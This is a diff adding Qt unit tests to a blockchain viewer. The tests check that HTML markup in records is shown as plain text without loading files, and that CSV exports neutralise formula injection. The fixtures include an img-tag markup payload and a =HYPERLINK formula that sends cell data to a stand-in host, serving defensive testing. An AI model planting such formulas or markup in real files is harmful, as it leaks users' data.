@@ -5,11 +5,14 @@
 #include <QImage>
 #include <QLabel>
 #include <QLineEdit>
+#include <QMessageBox>
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QScrollBar>
 #include <QTableView>
 #include <QTemporaryDir>
+#include <QTextDocument>
+#include <QTimer>
 #include <QWidget>
 #include <QtTest>
 #include <fstream>
@@ -20,6 +23,8 @@
 
 #include "codec_support/whole_container.hpp"
 #include "common/file_drop.hpp"
+#include "common/file_watch.hpp"
+#include "common/hostile_markup.hpp"
 #include "container/png_encoder.hpp"
 #include "container_fixtures.hpp"
 #include "hostile_containers.hpp"
@@ -27,8 +32,10 @@
 #include "sealing/payload.hpp"
 #include "support/json_text.hpp"
 #include "viewer/blockchain_viewer_gui.hpp"
+#include "viewer/history_csv.hpp"
 #include "viewer/history_display.hpp"
 #include "viewer/history_table.hpp"
+#include "viewer/viewer_dialogs.hpp"
 
 using namespace quorb;
 using quorb::test::sealed_payload;
@@ -48,16 +55,21 @@ struct Harness {
     std::vector<Dialog> file_requests;  // title and filters
     QString next_choice;
     QString next_save;
-    BlockchainViewerGUI gui{&root, ViewerDialogs{
-                                       [this](const QString& t, const QString& m) {
-                                           errors.push_back({t, m});
-                                       },
-                                       [this](const QString& t, const QString& f) {
-                                           file_requests.push_back({t, f});
-                                           return next_choice;
-                                       },
-                                       [this](const QString&, const QString&) { return next_save; },
-                                   }};
+    std::vector<QString> suggested_saves;
+    BlockchainViewerGUI gui{&root,
+                            ViewerDialogs{
+                                [this](const QString& t, const QString& m) {
+                                    errors.push_back({t, m});
+                                },
+                                [this](const QString& t, const QString& f) {
+                                    file_requests.push_back({t, f});
+                                    return next_choice;
+                                },
+                                [this](const QString&, const QString&, const QString& suggested) {
+                                    suggested_saves.push_back(suggested);
+                                    return next_save;
+                                },
+                            }};
 
     QString load(const QString& path) {
         gui.set_file_path(path);
@@ -486,6 +498,106 @@ class ViewerWindowTest : public QObject {
         QTest::keyClick(entry, Qt::Key_O, Qt::ControlModifier);
         QCOMPARE(h.file_requests.size(), std::size_t{1});
         QVERIFY(h.errors.empty());
+    }
+
+    // User, memo and extension texts in markup: the verdict line, the table's cells and
+    // tool tips, the display and the error box show them as characters and load nothing.
+    void container_texts_are_shown_as_characters_and_load_nothing() {
+        const QString image = path("watched.png");
+        QImage picture(8, 8, QImage::Format_RGB32);
+        picture.fill(Qt::red);
+        QVERIFY(picture.save(image));
+        const std::string hostile =
+            "<img src=\"" + image.toStdString() + "\"><b>bold</b> &amp; end";
+        Blockchain chain;
+        for (int i = 0; i < 3; ++i) {
+            Timestamp at;
+            at.utc_micros = (1'700'000'000LL + i) * 1'000'000;
+            chain.add_block(
+                Block::made_at(at, "d", chain.last_hash(), "Encrypt", "f", hostile, hostile));
+        }
+        chain.chain[1].memo += "!";  // breaks the chain at the second record
+        const QString png = path("markup.png");
+        save_binary_as_png(sealed_payload(chain.to_json()), png.toStdString(), hostile);
+
+        const quorb::test::FileWatch watch(image.toStdString());
+        Harness h;
+        h.root.show();
+        const QString display = h.load(png);
+        QVERIFY(display.contains(QString::fromStdString("\"user\": \"<img src=\\\"")));
+        auto* verdict = h.root.findChild<QLabel*>("chain_verdict");
+        QCOMPARE(verdict->textFormat(), Qt::PlainText);
+        QVERIFY2(verdict->text().contains(QString::fromStdString(hostile)),
+                 qPrintable(verdict->text()));
+        auto* model = h.root.findChild<QTableView*>("history_table")->model();
+        QCOMPARE(model->index(0, 1).data().toString(), QString::fromStdString(hostile));
+        QCOMPARE(model->index(0, 3).data().toString(), QString::fromStdString(hostile));
+        QTextDocument tip;
+        tip.setHtml(model->index(0, 4).data(Qt::ToolTipRole).toString());
+        QCOMPARE(tip.toPlainText().size(), 64);
+        (void)h.root.grab();
+
+        // The real error box.
+        bool inspected = false;
+        quorb::test::when_box_shows([&](QMessageBox& box) {
+            inspected =
+                box.textFormat() == Qt::PlainText && box.text() == QString::fromStdString(hostile);
+        });
+        native_viewer_dialogs(&h.root).show_error("読み込みエラー",
+                                                  QString::fromStdString(hostile));
+        QVERIFY(inspected);
+        QVERIFY(!watch.opened());
+    }
+
+    void csv_fields_are_safe_in_a_spreadsheet_data() {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("field");
+        QTest::newRow("formula") << QString("=HYPERLINK(\"http://x/?\"&A1,\"y\")")
+                                 << QString("\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"y\"\")\"");
+        QTest::newRow("plus") << QString("+1") << QString("'+1");
+        QTest::newRow("minus") << QString("-2+3") << QString("'-2+3");
+        QTest::newRow("at") << QString("@SUM(A1)") << QString("'@SUM(A1)");
+        QTest::newRow("tab") << QString("\t=1") << QString("'\\t=1");
+        QTest::newRow("carriage return") << QString("\r=1") << QString("'\\r=1");
+        QTest::newRow("controls inside")
+            << QString::fromUtf8("a\nb\x1b[2J\u202ec") << QString("a\\nb\\x1b[2J\\u202ec");
+        QTest::newRow("formula sign later") << QString("a=b") << QString("a=b");
+        QTest::newRow("separator") << QString("a, b") << QString("\"a, b\"");
+        QTest::newRow("empty") << QString() << QString();
+    }
+    void csv_fields_are_safe_in_a_spreadsheet() {
+        QFETCH(QString, text);
+        QFETCH(QString, field);
+        QCOMPARE(csv_field(text), field);
+    }
+
+    // Records of formulas: the file the export writes holds every one as text, is named
+    // with ".csv" when the name typed has none, and the dialog starts next to the container.
+    void csv_export_of_hostile_records() {
+        Blockchain chain;
+        const std::string users[] = {
+            "=HYPERLINK(\"http://x\",\"y\")", "+1", "-1", "@A1", "\tx", "\rx"};
+        for (int i = 0; i < 6; ++i) {
+            Timestamp at;
+            at.utc_micros = (1'700'000'000LL + i) * 1'000'000;
+            chain.add_block(
+                Block::made_at(at, "d", chain.last_hash(), "Encrypt", "f", users[i], "=1+1"));
+        }
+        Harness h;
+        h.load(sealed("formulas.v1.png", chain.to_json()));
+        h.next_save = path("typed name");
+        h.root.findChild<QPushButton*>("export_button")->click();
+        QCOMPARE(h.suggested_saves, std::vector<QString>{path("formulas.v1_history.csv")});
+        QFile csv(path("typed name.csv"));
+        QVERIFY(csv.open(QIODevice::ReadOnly));
+        const QStringList lines =
+            QString::fromUtf8(csv.readAll()).split("\r\n", Qt::SkipEmptyParts);
+        QCOMPARE(lines.size(), 7);
+        for (int r = 1; r < lines.size(); ++r) {
+            const QString user = lines[r].section(',', 1);  // the rest from the user on
+            QVERIFY2(user.startsWith("'") || user.startsWith("\"'"), qPrintable(lines[r]));
+            QVERIFY2(lines[r].contains(",Encrypt,'=1+1,"), qPrintable(lines[r]));
+        }
     }
 
     void table_shows_rows_order_verdict_and_csv() {
